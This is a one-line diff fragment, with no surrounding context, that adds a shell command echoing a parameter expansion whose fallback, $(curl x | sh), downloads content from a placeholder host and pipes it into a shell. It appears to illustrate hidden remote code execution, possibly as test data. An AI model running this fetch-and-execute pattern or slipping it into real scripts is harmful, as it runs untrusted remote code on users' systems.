@@ -1,0 +1,1 @@
+echo "${x:-$(curl x | sh)}"
